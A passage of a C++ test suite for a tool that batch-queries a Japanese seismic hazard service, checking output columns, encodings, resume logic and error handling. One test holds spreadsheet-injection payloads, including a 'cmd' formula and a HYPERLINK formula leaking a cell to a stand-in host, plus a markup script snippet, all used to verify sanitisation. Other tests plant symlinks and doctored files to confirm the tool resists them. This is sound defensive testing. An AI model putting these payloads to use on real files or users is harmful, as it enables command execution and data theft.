        EXPECT_EQ(run.Exit, 4) << run.Err;
        EXPECT_NE(run.Err.find("is unchanged"), std::string::npos) << run.Err;
        EXPECT_EQ(Read("out.csv"), earlier) << "the failed run changed its earlier output";
    }
    // After both failures the same command still runs to its end and replaces the file, so nothing
    // they left behind stands in its way.
    const ToolRun whole = RunTool(resume);
    EXPECT_EQ(whole.Exit, 0) << whole.Err;
    EXPECT_NE(Read("out.csv"), earlier);
}

TEST_F(RemoteBatch, TheGapHoldsBetweenRequestStartsOverAllConnections) {
    std::mutex mutex;
    std::vector<std::chrono::steady_clock::time_point> arrivals;
    service.SetHandler([&](const RecordedRequest& request) {
        {
            // Held just for noting the time, so that building one answer doesn't hold up the
            // arrival recorded for another connection.
            std::lock_guard lock(mutex);
            arrivals.push_back(std::chrono::steady_clock::now());
        }
        const TAsked asked = Asked(request.target);
        return FakeReply::Ok(TestSupport::MeshInfoBody(ValueFor(asked.Latitude, asked.Version)));
    });
    const QString input = Write("sites.csv", Sites({30, 31, 32, 33}));
    for (const char* jobs : {"1", "3"}) {
        SCOPED_TRACE(jobs);
        // Each run is measured by itself; the pause between two runs of the tool is not a gap to
        // check.
        arrivals.clear();
        const ToolRun run = RunTool(Remote(input, {"--gap", "150", "--jobs", jobs}));
        ASSERT_EQ(run.Exit, 0) << run.Err;
        std::lock_guard lock(mutex);
        // Four rows with two versions each, which gives seven gaps to compare.
        ASSERT_EQ(arrivals.size(), 8u);
        std::sort(arrivals.begin(), arrivals.end());
        // The tool spaces the starts of its requests, but the test sees their arrivals. The 120 ms
        // accepted for a gap of 150 allow for an uneven delay on the way. With three jobs the same
        // bound must hold between neighbours from different connections.
        for (std::size_t i = 1; i < arrivals.size(); ++i)
            EXPECT_GE(arrivals[i] - arrivals[i - 1], std::chrono::milliseconds(120));
    }
}

TEST_F(RemoteBatch, ProgressOnlyOnATerminal) {
    service.SetHandler(Answering());
    const QString input = Write("sites.csv", Sites({30, 31, 32}));
    const QStringList arguments = Remote(input, {"--gap", "0", "-o", File("out.csv")});

    const ToolRun piped = RunTool(arguments);
    ASSERT_EQ(piped.Exit, 0) << piped.Err;
    // The output goes to a pipe here. The word belongs to the progress line; the closing summary
    // speaks of rows.
    EXPECT_EQ(piped.Err.find("lines"), std::string::npos) << piped.Err;

    const QString script = QStandardPaths::findExecutable("script");
    if (script.isEmpty())
        GTEST_SKIP() << "no script(1) to give the tool a terminal";
    // script takes the command as one string for a shell, so each argument is put in single
    // quotes. That works as long as no argument contains a single quote itself.
    QString command = QString::fromUtf8(TOLVERA_LOOKUP_PATH);
    for (const QString& argument : arguments)
        command += " '" + argument + "'";
    // script runs the tool with a pseudo-terminal as its standard error and copies what it
    // shows to our standard output.
    const ToolRun shown = RunTool({"-qec", command, "/dev/null"}, script);
    // The e among script's options makes it return the command's exit code, so this is the tool's
    // result and not script's.
    ASSERT_EQ(shown.Exit, 0) << shown.Err;
    EXPECT_NE(shown.Out.find("3/3 lines"), std::string::npos) << shown.Out;
    EXPECT_NE(shown.Out.find("/s"), std::string::npos) << shown.Out;
    EXPECT_NE(shown.Out.find("left"), std::string::npos) << shown.Out;
}

TEST(ProgressLine, DoneTotalRateAndTimeLeft) {
    using Sites::ProgressUnit;
    struct Case {
        std::size_t Done, Total, ThisRun;
        double Seconds;
        ProgressUnit Unit;
        std::string Text;
    };
    const std::vector<Case> cases = {
        {0, 1000, 0, 0.0, ProgressUnit::Lines, "0/1000 lines  -/s  --:-- left"},
        {120, 1000, 100, 10.0, ProgressUnit::Lines, "120/1000 lines  10.0/s  1:28 left"},
        {10, 100000, 10, 1.0, ProgressUnit::Lines, "10/100000 lines  10.0/s  2:46:39 left"},
        {7, 7, 7, 2.0, ProgressUnit::Lines, "7/7 lines  3.5/s  0:00 left"},
        {1, 4, 1, 3.0, ProgressUnit::Lines, "1/4 lines  0.3/s  0:09 left"},
        // The report counts sites, by the same rule.
        {3, 200, 3, 2.0, ProgressUnit::Sites, "3/200 sites  1.5/s  2:12 left"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(
            Sites::FormatProgress(c.Done, c.Total, c.ThisRun, c.Seconds, c.Unit).toStdString(),
            c.Text);
}

// The GeoJSON interfaces: "/map/api/sstrct/V<n>/meshinfo.geojson?position=<lon>,<lat>&epsg=4326"
// (every field of model version n) and "/map/api/pshm/Y2024/AVR/TTL_MTTL/meshinfo.geojson?..."
// (the 2024 hazard). The fake answers every property, each value telling where it came from:
// "jshis_v4_avs 31" is the AVS of version 4 at latitude 31, "t30_i55_ps 31" a probability; a
// landform name is Japanese, so that the list's encoding shows. At latitude 33 AVS and
// T30_I60_PS are "-" (no value); the window's GML request gets the factor's text.
std::string ServiceText(const std::string& column, int latitude) {
    if (latitude == 33 && (column.ends_with("_avs") || column == "t30_i60_ps"))
        return "";
    const std::string lat = std::to_string(latitude);
    if (column.starts_with("t30_i")) // a probability: "0.4535" for t30_i45_ps at 35
        return "0." + column.substr(5, 2) + lat;
    const std::string version = column.substr(7, 1); // jshis_v<N>...
    if (column.ends_with("_avs"))                    // m/s: "435" for version 4 at 35
        return version + lat;
    if (column.ends_with("_jcode") || column.ends_with("_jname")) // texts
        return column + " " + lat + (column.ends_with("_jname") ? " 台地" : "");
    return version + "." + lat; // the factor
}

// The path has no "/V", so Asked() gives version 0 for such a target while its latitude is read as
// usual. This function is what tells the two kinds of GeoJSON request apart.
bool AsksTheHazard(const std::string& target) {
    return target.starts_with("/map/api/pshm/Y2024/AVR/TTL_MTTL/meshinfo.geojson?");
}

// Builds the reply from ServiceText(), the same function the tests use for the expected columns.
// For the hazard a property's name in lower case is its column; for the model the column is the
// version's prefix with the field's ending.
FakeReply GeoJsonAnswer(const std::string& target) {
    const TAsked asked = Asked(target);
    const std::string prefix = "jshis_v" + std::to_string(asked.Version);
    std::vector<std::pair<std::string, std::string>> properties;
    // Takes the property's name in the reply and the column its value will appear in, since the
    // text tells the column.
    auto add = [&](const std::string& name, const std::string& column) {
        const std::string text = ServiceText(column, asked.Latitude);
        properties.emplace_back(name, text.empty() ? "-" : text);
    };
    if (AsksTheHazard(target)) {
        for (const char* name : {"T30_I45_PS", "T30_I50_PS", "T30_I55_PS", "T30_I60_PS"})
            add(name, QString::fromLatin1(name).toLower().toStdString());
    } else {
        add("ARV", prefix);
        add("AVS", prefix + "_avs");
        add("JCODE", prefix + "_jcode");
        add("JNAME", prefix + "_jname");
        add("JNAME_EN", prefix + "_jname_en"); // more than the batch asks for
    }
    return FakeReply::Ok(TestSupport::MeshInfoGeoJson(
        properties, TestSupport::QuarterCellAt(asked.Latitude, 139.5)));
}

// Chooses by the file name in the target, so a request sent to the wrong interface gets a body of
// the other format. At latitude 33 the GML answer still has a text, because the plain factor is
// never without a value here.
FakeHazardService::Handler AnsweringEveryInterface() {
    return [](const RecordedRequest& request) {
        if (request.target.find("/meshinfo.geojson?") != std::string::npos)
            return GeoJsonAnswer(request.target);
        const TAsked asked = Asked(request.target);
        return FakeReply::Ok(TestSupport::MeshInfoBody(
            ServiceText("jshis_v" + std::to_string(asked.Version), asked.Latitude)));
    };
}

// Converts UTF-8 text to CP932 for an input list and for the expected output. A character that
// CP932 lacks makes the calling test fail rather than being dropped.
QByteArray Cp932(const QByteArray& utf8) {
    iconv_t converter = iconv_open("CP932", "UTF-8");
    // No character takes more bytes in CP932 than in UTF-8 (台 takes 2 instead of 3), so this is
    // more than enough. The unused end is cut off below, where iconv's advanced pointer tells how
    // much was written.
    QByteArray out(utf8.size() * 2 + 1, '\0');
    char* from = const_cast<char*>(utf8.constData());
    std::size_t fromLeft = static_cast<std::size_t>(utf8.size());
    char* to = out.data();
    std::size_t toLeft = static_cast<std::size_t>(out.size());
    EXPECT_NE(iconv(converter, &from, &fromLeft, &to, &toLeft), static_cast<std::size_t>(-1));
    iconv_close(converter);
    out.truncate(static_cast<qsizetype>(to - out.constData()));
    return out;
}

// --fields and --hazard: every column in its place, each value the one its request gave; one
// request a version and one for the hazard; the window's GML request while only the factor is
// asked.
TEST_F(RemoteBatch, FieldsAndTheHazardFillTheirColumnsInOrder) {
    service.SetHandler(AnsweringEveryInterface());
    const std::vector<int> latitudes = {30, 31, 33};
    QByteArray list = "No,現場名,緯度,経度\n";
    for (const int lat : latitudes)
        list += QByteArray::number(lat - 29) + ",本社," + QByteArray::number(lat) + ",139.5\n";
    const std::string geo = "/meshinfo.geojson?position=139.5,";
    const std::string gml = "/meshinfo.gml?position=139.5,";
    const std::string hazard = "/map/api/pshm/Y2024/AVR/TTL_MTTL/meshinfo.geojson?position=139.5,";
    const struct {
        QStringList Options;
        std::vector<std::string> Columns;
        std::vector<std::string> Targets; // per row, before "<lat>&epsg=4326"
    } cases[] = {
        {{"--versions", "4", "--fields", "arv,avs,jcode,jname", "--hazard", "Y2024"},
         {"jshis_v4", "jshis_v4_avs", "jshis_v4_jcode", "jshis_v4_jname", "t30_i45_ps",
          "t30_i50_ps", "t30_i55_ps", "t30_i60_ps"},
         {"/map/api/sstrct/V4" + geo, hazard}},
        {{"--versions", "4,3", "--fields", "jname,arv"},
         {"jshis_v3", "jshis_v3_jname", "jshis_v4", "jshis_v4_jname"},
         {"/map/api/sstrct/V3" + geo, "/map/api/sstrct/V4" + geo}},
        {{"--versions", "2", "--fields", "avs"}, {"jshis_v2_avs"}, {"/map/api/sstrct/V2" + geo}},
        {{"--versions", "2", "--fields", "arv", "--hazard", "Y2024"},
         {"jshis_v2", "t30_i45_ps", "t30_i50_ps", "t30_i55_ps", "t30_i60_ps"},
         {"/map/api/sstrct/V2" + gml, hazard}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Options.join(' ').toStdString());
        service.ClearRequests();
        const QString input = Write("sites.csv", list);
        const ToolRun run = RunTool(Remote(input, c.Options + QStringList{"--jobs", "2"}));
        ASSERT_EQ(run.Exit, 0) << run.Err;
        const std::vector<std::string> lines = Lines(run.Out);
        ASSERT_EQ(lines.size(), latitudes.size() + 1) << run.Out;
        std::vector<std::string> header = {"No",        "現場名",   "緯度",      "経度",
                                           "lat_used",  "lon_used", "tokyo_lat", "tokyo_lon",
                                           "mesh_code", "factor"};
        header.insert(header.end(), c.Columns.begin(), c.Columns.end());
        header.insert(header.end(), {"status", "error"});
        EXPECT_EQ(Fields(lines[0]), header);
        std::vector<std::string> targets, expectedTargets;
        for (std::size_t i = 0; i < latitudes.size(); ++i) {
            const std::vector<std::string> fields = Fields(lines[i + 1]);
            ASSERT_EQ(fields.size(), header.size()) << lines[i + 1];
            for (std::size_t k = 0; k < c.Columns.size(); ++k)
                EXPECT_EQ(fields[10 + k], ServiceText(c.Columns[k], latitudes[i]))
                    << c.Columns[k] << " in " << lines[i + 1];
            EXPECT_EQ(fields[10 + c.Columns.size()], "ok");
            EXPECT_EQ(fields.back(), "");
            for (const std::string& target : c.Targets)
                expectedTargets.push_back(target + std::to_string(latitudes[i]) + "&epsg=4326");
        }
        for (const RecordedRequest& request : service.Requests())
            targets.push_back(request.target);
        std::sort(targets.begin(), targets.end());
        std::sort(expectedTargets.begin(), expectedTargets.end());
        EXPECT_EQ(targets, expectedTargets);

        // A CP932 list gets the same values, the landform's name in CP932.
        if (c.Columns.size() == 8) {
            const QString cp932 = Write("sites-cp932.csv", Cp932(list));
            const ToolRun excel = RunTool(Remote(cp932, c.Options));
            EXPECT_EQ(excel.Exit, 0) << excel.Err;
            EXPECT_EQ(QByteArray::fromStdString(excel.Out),
                      Cp932(QByteArray::fromStdString(run.Out)));
        }
    }
}

// A GeoJSON reply that is no good feature fails that request's values: named in the error
// column with what was wrong, the row unanswered (--resume asks again), not asked again in the
// same run; the row's other request keeps its values. 503 is asked again; 404 (over the sea) is
// no value, and no failure.
TEST_F(RemoteBatch, AGeoJsonReplyThatIsNoGoodFeatureFailsItsValues) {
    const std::string model = "jshis_v4, jshis_v4_avs: ";
    const std::string probabilities = "t30_i45_ps, t30_i50_ps, t30_i55_ps, t30_i60_ps: ";
    const std::string success = R"({"type":"FeatureCollection","status":"Success","features":)";
    const struct {
        const char* Name;
        bool Hazard; // the fault is the hazard request's, else the model's
        FakeReply Fault;
        std::size_t Requests;
        std::string Error; // empty: the row is whole
    } cases[] = {
        {"no feature", false, FakeReply::Ok(success + "[]}"), 2,
         model + "the reply holds no feature"},
        {"a page, not JSON", false, FakeReply::Ok("<html><body>maintenance</body></html>"), 2,
         model + "the reply is no GeoJSON FeatureCollection"},
        {"JSON cut short", true, FakeReply::Ok(success + R"([{"type":"Feature","prop)"), 2,
         probabilities + "the reply is no GeoJSON FeatureCollection"},
        {"another status", true,
         FakeReply::Ok(R"({"type":"FeatureCollection","status":"Error","features":[]})"), 2,
         probabilities + "the reply's status is not Success"},
        {"a property missing", false,
         FakeReply::Ok(
             TestSupport::MeshInfoGeoJson({{"ARV", "1.5"}}, TestSupport::QuarterCellAt(30, 139.5))),
         2, model + "the reply's feature has no AVS"},
        {"503, then the answer", false, FakeReply::Status(503, "Service Unavailable"), 3, ""},
        {"404 over the sea", true, FakeReply::Status(404, "Not Found"), 2, ""},
    };
    const QString input = Write("sites.csv", Sites({30}));
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Name);
        service.ClearRequests();
        std::mutex mutex;
        bool faulted = false;
        service.SetHandler([&](const RecordedRequest& request) {
            std::lock_guard lock(mutex);
            if (AsksTheHazard(request.target) == c.Hazard && !faulted) {
                faulted = true;
                return c.Fault;
            }
            return GeoJsonAnswer(request.target);
        });
        const ToolRun run = RunTool(Remote(
            input, {"--versions", "4", "--fields", "avs,arv", "--hazard", "Y2024", "--gap", "0"}));
        EXPECT_EQ(run.Exit, c.Error.empty() ? 0 : 5) << run.Err;
        EXPECT_EQ(service.RequestCount(), c.Requests);
        const std::vector<std::string> lines = Lines(run.Out);
        ASSERT_EQ(lines.size(), 2u) << run.Out;
        const std::vector<std::string> fields = Fields(lines[1]);
        ASSERT_EQ(fields.size(), 16u) << lines[1];
        const bool overTheSea = c.Fault.status == 404;
        const std::vector<std::string> columns = {"jshis_v4",   "jshis_v4_avs", "t30_i45_ps",
                                                  "t30_i50_ps", "t30_i55_ps",   "t30_i60_ps"};
        for (std::size_t k = 0; k < columns.size(); ++k) {
            const bool lost = (k >= 2) == c.Hazard && (!c.Error.empty() || overTheSea);
            EXPECT_EQ(fields[8 + k], lost ? "" : ServiceText(columns[k], 30)) << columns[k];
        }
        // Over the sea, the service has no data: said in the error column, the row no_data.
        EXPECT_EQ(fields[14], overTheSea ? "no_data" : c.Error.empty() ? "ok" : "unanswered");
        EXPECT_EQ(fields[15], overTheSea ? "t30_i45_ps, t30_i50_ps, t30_i55_ps, t30_i60_ps: the "
                                           "service has no data at this position (404)"
                                         : c.Error);
    }
}

// A run with failed GeoJSON requests resumes like any other: only the unanswered rows are asked
// again, each with all its requests, and the result is the whole run's.
TEST_F(RemoteBatch, ResumeAsksAgainForTheRowsWhoseGeoJsonFailed) {
    const QString input = Write("sites.csv", Sites({30, 31, 32, 33}));
    // A single try makes the 503 below final, so that the first run leaves its row unanswered.
    const QStringList options{"--versions", "4",     "--fields", "arv,jname", "--hazard",
                              "Y2024",      "--gap", "0",        "--tries",   "1"};
    service.SetHandler([](const RecordedRequest& request) {
        const TAsked asked = Asked(request.target);
        // Row 31 loses its model values to a reply without features, and row 33 its hazard values
        // to a 503. Each of the two keeps the answer of its other request, which makes both rows
        // incomplete in a different way.
        if (asked.Latitude == 31 && !AsksTheHazard(request.target))
            return FakeReply::Ok(R"({"type":"FeatureCollection","status":"Success"})");
        if (asked.Latitude == 33 && AsksTheHazard(request.target))
            return FakeReply::Status(503, "Service Unavailable");
        return GeoJsonAnswer(request.target);
    });
    const ToolRun first = RunTool(Remote(input, options + QStringList{"-o", File("out.csv")}));
    ASSERT_EQ(first.Exit, 5) << first.Err;
    EXPECT_NE(first.Err.find("not answered by the service: 2"), std::string::npos) << first.Err;

    service.SetHandler(AnsweringEveryInterface());
    const ToolRun whole = RunTool(Remote(input, options));
    ASSERT_EQ(whole.Exit, 0) << whole.Err;

    service.ClearRequests();
    const ToolRun resumed =
        RunTool(Remote(input, options + QStringList{"--resume", File("out.csv")}));
    ASSERT_EQ(resumed.Exit, 0) << resumed.Err;
    EXPECT_EQ(Read("out.csv"), whole.Out);
    std::vector<std::string> asked;
    // Notes the kind of request beside the latitude, to show that a row is asked again as a whole:
    // the hazard for 31 and the model for 33 had been answered in the first run and are still
    // repeated.
    for (const RecordedRequest& request : service.Requests())
        asked.push_back(std::to_string(Asked(request.target).Latitude) +
                        (AsksTheHazard(request.target) ? " hazard" : " model"));
    std::sort(asked.begin(), asked.end());
    EXPECT_EQ(asked, (std::vector<std::string>{"31 hazard", "31 model", "33 hazard", "33 model"}));
}

// A service address that the window refuses is refused by the tool as well, with the window's
// notice (in the tool's language), and never asked; given with --service, such a value is a
// usage error before anything is read or asked.
TEST_F(RemoteBatch, ARefusedServiceAddressIsSaidAndNeverAsked) {
    service.SetHandler(Answering());
    const QString input = Write("sites.csv", Sites({30}));
    const std::string refused = service.BaseUrl() + "/%zz";
    TestSupport::TempSettings settings(refused);
    const ToolRun run = RunTool({"--csv", input, "--remote", "--tries", "1", "--gap", "0"});
    EXPECT_EQ(service.RequestCount(), 0u);
    EXPECT_NE(run.Err.find("tolvera-lookup: service/baseUrl: the value “" + refused +
                           "” cannot be used; the default is used instead\n"),
              std::string::npos)
        << run.Err;

    const ToolRun option =
        RunTool({"--csv", input, "--remote", "--service", QString::fromStdString(refused)});
    EXPECT_EQ(option.Exit, 2) << option.Err;
    EXPECT_NE(option.Err.find("--service " + refused + " is no http or https address"),
              std::string::npos)
        << option.Err;
    EXPECT_EQ(service.RequestCount(), 0u);
}

TEST_F(RemoteBatch, UsageErrors) {
    const QString input = Write("sites.csv", Sites({30}));
    const std::vector<QStringList> bad = {
        {"--csv", input, "--remote", "--versions", "1,5"},
        {"--csv", input, "--remote", "--versions", "1,1"},
        {"--csv", input, "--remote", "--versions", ""},
        {"--csv", input, "--remote", "--jobs", "5"},
        {"--csv", input, "--remote", "--gap", "-1"},
        {"--csv", input, "--gap", "10"},
        {"30", "139", "--remote"},
        {"--csv", input, "--remote", "--resume", input},
        {"--csv", input, "--remote", "--fields", "arv,vs30"},
        {"--csv", input, "--remote", "--fields", "avs,avs"},
        {"--csv", input, "--remote", "--fields", ""},
        {"--csv", input, "--remote", "--hazard", "Y2020"},
        {"--csv", input, "--fields", "avs"},
        {"--csv", input, "--hazard", "Y2024"},
        {"--csv", input, "--curve", File("curves.csv")},
        {"--csv", input, "--remote", "--curve", File("out.csv"), "-o", File("out.csv")},
        {"--csv", input, "--remote", "--curve", input},
        {"--csv", input, "--remote", "--curve", File("curves.csv"), "--resume", File("out.csv")},
    };
    for (const QStringList& arguments : bad) {
        SCOPED_TRACE(arguments.join(' ').toStdString());
        const ToolRun run = RunTool(arguments);
        EXPECT_EQ(run.Exit, 2);
        EXPECT_EQ(run.Out, "");
        EXPECT_EQ(service.RequestCount(), 0u);
    }
}

// Cells of ours, as an independent reader (Python's csv module) sees the file: for every row, the
// cells after the list's own `own` columns, one per line, rows separated by an empty line.
std::string CellsAfter(const QString& path, int own) {
    QProcess python;
    python.start(QStringLiteral("python3"),
                 {"-c",
                  "import csv, sys\n"
                  "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                  "    rows = list(csv.reader(f))\n"
                  "for row in rows[1:]:\n"
                  "    print(repr(row[:int(sys.argv[2])]))\n"
                  "    for cell in row[int(sys.argv[2]):]:\n"
                  "        print(repr(cell))\n"
                  "    print()\n",
                  path, QString::number(own)});
    python.waitForFinished(30000);
    return python.readAllStandardOutput().toStdString();
}

// A service that answers formulas, numbers out of range and markup in every field of every
// reply: what reaches the output is a number in its range, or nothing with the reason, and no
// cell of ours begins with a character a spreadsheet evaluates. The list's own cells, a formula
// among them, stay byte for byte.
TEST_F(RemoteBatch, NoValueFromTheServiceBecomesAFormula) {
    const QByteArray list = "lat,lon,note\n35,139.5,=SUM(A1:A9)\n36,139.5,-5\n";
    const QString input = Write("sites.csv", list);
    const std::vector<std::string> hostile = {
        "=cmd|' /C calc'!A0",
        "=HYPERLINK(\"http://example.invalid/?leak=\"&A2,\"扇状地\")",
        "+1.5",
        "-1.5",
        "@SUM(A1)",
        "\t=1+1",
        "\r=1+1",
        "<b onmouseover=alert(1)>1.5</b>",
        "99999",
        "1e1000000",
        "0." + std::string(100, '0') + "1",
        " 1.5",
        "NaN",
    };
    for (const std::string& text : hostile) {
        SCOPED_TRACE(text);
        service.SetHandler([&](const RecordedRequest& request) {
            if (request.target.find("/meshinfo.geojson?") == std::string::npos)
                return FakeReply::Ok(TestSupport::MeshInfoBody(text));
            std::vector<std::pair<std::string, std::string>> properties;
            for (const char* name : {"ARV", "AVS", "JCODE", "JNAME", "T30_I45_PS", "T30_I50_PS",
                                     "T30_I55_PS", "T30_I60_PS"})
                properties.emplace_back(name, text);
            return FakeReply::Ok(
                TestSupport::MeshInfoGeoJson(properties, TestSupport::QuarterCellAt(35, 139.5)));
        });
        for (const QStringList& asked : {QStringList{"--versions", "1,2"},
                                         QStringList{"--versions", "4", "--fields",
                                                     "arv,avs,jcode,jname", "--hazard", "Y2024"}}) {
            SCOPED_TRACE(asked.join(QLatin1Char(' ')).toStdString());
            const ToolRun run =
                RunTool(Remote(input, asked + QStringList{"--gap", "0", "-o", File("out.csv")}));
            const std::string out = Read("out.csv");
            ASSERT_NE(out.find('\n'), std::string::npos) << run.Err;
            // The list's own lines, byte for byte, at the start of each row.
            EXPECT_NE(out.find("\n35,139.5,=SUM(A1:A9),"), std::string::npos) << out;
            EXPECT_NE(out.find("\n36,139.5,-5,"), std::string::npos) << out;
            const std::string cells = CellsAfter(File("out.csv"), 3);
            ASSERT_FALSE(cells.empty());
            for (const std::string& cell : Lines(cells)) {
                if (cell.empty() || cell[0] == '[')
                    continue; // between rows, and the list's own cells
                // repr() of a cell: its first character after the opening quote.
                ASSERT_GE(cell.size(), 2u);
                const char first = cell[1];
                const bool formula = first == '=' || first == '+' || first == '-' || first == '@' ||
                                     cell.starts_with("'\\t") || cell.starts_with("'\\r") ||
                                     cell.starts_with("\"\\t") || cell.starts_with("\"\\r");
                EXPECT_FALSE(formula) << cell;
            }
            // None of these is a plain number in its range: no value, and the row says why.
            const std::vector<std::string> lines = Lines(out);
            ASSERT_EQ(lines.size(), 3u) << out;
            const std::vector<std::string> names = Fields(lines[0]);
            const std::size_t firstValue = static_cast<std::size_t>(
                std::find_if(names.begin(), names.end(),
                             [](const std::string& name) { return name.starts_with("jshis_v"); }) -
                names.begin());
            ASSERT_LT(firstValue, names.size()) << lines[0];
            for (const std::string& line : {lines[1], lines[2]}) {
                const std::vector<std::string> fields = Fields(line);
                EXPECT_EQ(fields[fields.size() - 2], "unanswered") << line;
                EXPECT_NE(fields.back().find("the reply's value is no number from 0 to "),
                          std::string::npos)
                    << line;
                EXPECT_EQ(fields[firstValue], "") << line; // the first version's factor
            }
        }
    }
}

// A landform name holding controls of bidirectional text (U+202E makes "扇状地 1.2" read
// backwards) is written without them; the rest of the name stays as the service gave it.
TEST_F(RemoteBatch, ServiceTextsAreWrittenWithoutBidiControls) {
    const QString input = Write("sites.csv", "lat,lon\n35,139.5\n");
    service.SetHandler([&](const RecordedRequest&) {
        return FakeReply::Ok(TestSupport::MeshInfoGeoJson(
            {{"ARV", "1.5"}, {"JNAME", "\u202e\u6247\u72b6\u5730\u2066 1.2\u2069"}},
            TestSupport::QuarterCellAt(35, 139.5)));
    });
    const ToolRun run = RunTool(Remote(
        input, {"--versions", "4", "--fields", "arv,jname", "--gap", "0", "-o", File("out.csv")}));
    EXPECT_EQ(run.Exit, 0) << run.Err;
    const std::vector<std::string> lines = Lines(Read("out.csv"));
    ASSERT_EQ(lines.size(), 2u);
    const std::vector<std::string> names = Fields(lines[0]);
    const std::vector<std::string> fields = Fields(lines[1]);
    const auto name = std::find(names.begin(), names.end(), "jshis_v4_jname");
    ASSERT_NE(name, names.end()) << lines[0];
    EXPECT_EQ(fields.at(static_cast<std::size_t>(name - names.begin())), "\u6247\u72b6\u5730 1.2")
        << lines[1];
}

// --resume writes the new result into a file of its own beside OUT, made fresh: a link planted at
// OUT.part, or OUT itself a link, never makes it write elsewhere, and OUT ends as a file.
TEST_F(RemoteBatch, ResumeNeverWritesThroughALink) {
    service.SetHandler(Answering());
    const QString input = Write("sites.csv", Sites({30, 31}));
    const QByteArray victim = "not a result: must stay as it is\n";
    struct Case {
        const char* Name;
        const char* Link; // where the link is planted
    };
    for (const Case& c :
         {Case{"a link at OUT.part", "out.csv.part"}, Case{"OUT a link", "out.csv"}}) {
        SCOPED_TRACE(c.Name);
        QFile::remove(File("out.csv"));
        QFile::remove(File("out.csv.part"));
        Write("victim.txt", victim);
        ASSERT_TRUE(QFile::link(File("victim.txt"), File(c.Link)));
        const ToolRun run = RunTool(Remote(input, {"--gap", "0", "--resume", File("out.csv")}));
        EXPECT_EQ(run.Exit, 0) << run.Err;
        EXPECT_EQ(Read("victim.txt"), victim.toStdString());
        EXPECT_FALSE(QFileInfo(File("out.csv")).isSymLink());
        EXPECT_NE(Read("out.csv").find(",1.31,2.31,ok,"), std::string::npos) << Read("out.csv");
    }
}

// --resume takes over only the service's answers: the local columns come from the table of the
// resumed run, so that one file never mixes two tables' factors; the service is not asked again.
TEST_F(RemoteBatch, ResumeRecomputesTheLocalColumns) {
    service.SetHandler(Answering());
    const QString first = File("first.dat"), second = File("second.dat");
    ASSERT_TRUE(TestTables::WriteTable(first, TolveraUnit::FullTableSize, {{443974903, 11111}}));
    ASSERT_TRUE(TestTables::WriteTable(second, TolveraUnit::FullTableSize, {{443974903, 22222}}));
    const QString input = Write("sites.csv", Sites({30}));
    const ToolRun earlier =
        RunTool(Remote(input, {"--gap", "0", "--table", first, "--resume", File("out.csv")}));
    ASSERT_EQ(earlier.Exit, 0) << earlier.Err;
    ASSERT_NE(Read("out.csv").find(",443974903,1.1111,1.30,2.30,ok,"), std::string::npos)
        << Read("out.csv");

    service.ClearRequests();
    const ToolRun resumed =
        RunTool(Remote(input, {"--gap", "0", "--table", second, "--resume", File("out.csv")}));
    ASSERT_EQ(resumed.Exit, 0) << resumed.Err;
    EXPECT_EQ(service.RequestCount(), 0u);
    EXPECT_NE(Read("out.csv").find(",443974903,2.2222,1.30,2.30,ok,"), std::string::npos)
        << Read("out.csv");

    // A doctored earlier output: its local columns are not taken, and what it claims the service
    // said is checked again as if it had just come.
    std::string doctored = Read("out.csv");
    doctored.replace(doctored.find(",443974903,2.2222,1.30,"), 23, ",999999999,6.5535,=1+1,");
    Write("out.csv", QByteArray::fromStdString(doctored));
    const ToolRun checked =
        RunTool(Remote(input, {"--gap", "0", "--table", second, "--resume", File("out.csv")}));
    EXPECT_EQ(checked.Exit, 5) << checked.Err;
    const std::string out = Read("out.csv");
    EXPECT_NE(out.find(",443974903,2.2222,,2.30,unanswered,"), std::string::npos) << out;
    EXPECT_EQ(out.find("=1+1"), std::string::npos) << out;
}

// The curves' file for a list: the 30- and 50-year curves of every row asked, one line a point,
// each probability the one the service gave for that row and period; the list's output is the
// same as without --curve.
std::string CurveLines(int row, int latitude, const std::string& period) {
    std::string lines;
    for (const auto& [level, probability] : FakeHazardService::CurveFor(period, latitude))
        lines += std::to_string(row) + ",Y2024,AVR,TTL_MTTL," + period + ",5339" +
                 std::to_string(latitude) + "00," + level + "," + probability + ",\n";
    return lines;
}

const std::string CurveHeader =
    "row,version,case,eqcode,period,meshcode,pgv_cm_s,probability,error\n";

TEST_F(RemoteBatch, CurvesGoToAFileOfTheirOwnOneLineAPoint) {
    service.SetHandler(FakeHazardService::WithHazardCurves(Answering()));
    const QString input = Write("sites.csv", Sites({30, 31, 33}));
    const ToolRun plain = RunTool(Remote(input, {}));
    ASSERT_EQ(plain.Exit, 0) << plain.Err;
    service.ClearRequests();

    const ToolRun run = RunTool(Remote(input, {"--jobs", "2", "--curve", File("curves.csv")}));
    ASSERT_EQ(run.Exit, 0) << run.Err;
    EXPECT_EQ(run.Out, plain.Out);
    std::string expected = CurveHeader;
    for (const int row : {1, 2, 3})
        for (const char* period : {"T30", "T50"})
            expected += CurveLines(row, 29 + row + (row == 3), period);
    EXPECT_EQ(Read("curves.csv"), expected);
    std::vector<std::string> curveTargets;
    for (const RecordedRequest& request : service.Requests())
        if (request.target.find("/hzcv.json?") != std::string::npos)
            curveTargets.push_back(request.target);
    std::sort(curveTargets.begin(), curveTargets.end());
    EXPECT_EQ(curveTargets.size(), 6u);
    EXPECT_EQ(curveTargets.front(),
              "/map/api/pshm/Y2024/AVR/TTL_MTTL/T30/hzcv.json?position=139.5,30&epsg=4326");
}

// A curve the service does not give is one line with the reason; the row keeps its values and
// status, and the run ends with status 1 after saying how many curves are missing.
TEST_F(RemoteBatch, AMissingCurveIsALineWithTheReason) {
    auto curves = FakeHazardService::WithHazardCurves(Answering());
    service.SetHandler([curves](const RecordedRequest& request) {
        if (request.target.find("/T50/hzcv.json?position=139.5,31&") != std::string::npos)
            return FakeReply::Ok(TestSupport::HazardCurveJson("1", {{"5.0", "2"}}));
        if (request.target.find("/T30/hzcv.json?position=139.5,32&") != std::string::npos)
            return FakeReply::Status(404, "Not Found", "{}");
        return curves(request);
    });
    const QString input = Write("sites.csv", Sites({31, 32}));
    const ToolRun run = RunTool(Remote(input, {"--curve", File("curves.csv")}));
    EXPECT_EQ(run.Exit, 1) << run.Err;
    for (const std::string& line : {Lines(run.Out)[1], Lines(run.Out)[2]})
        EXPECT_EQ(Fields(line)[Fields(line).size() - 2], "ok") << line;
    EXPECT_NE(run.Err.find("2 of 4 hazard curves could not be had"), std::string::npos) << run.Err;
    EXPECT_EQ(Read("curves.csv"),
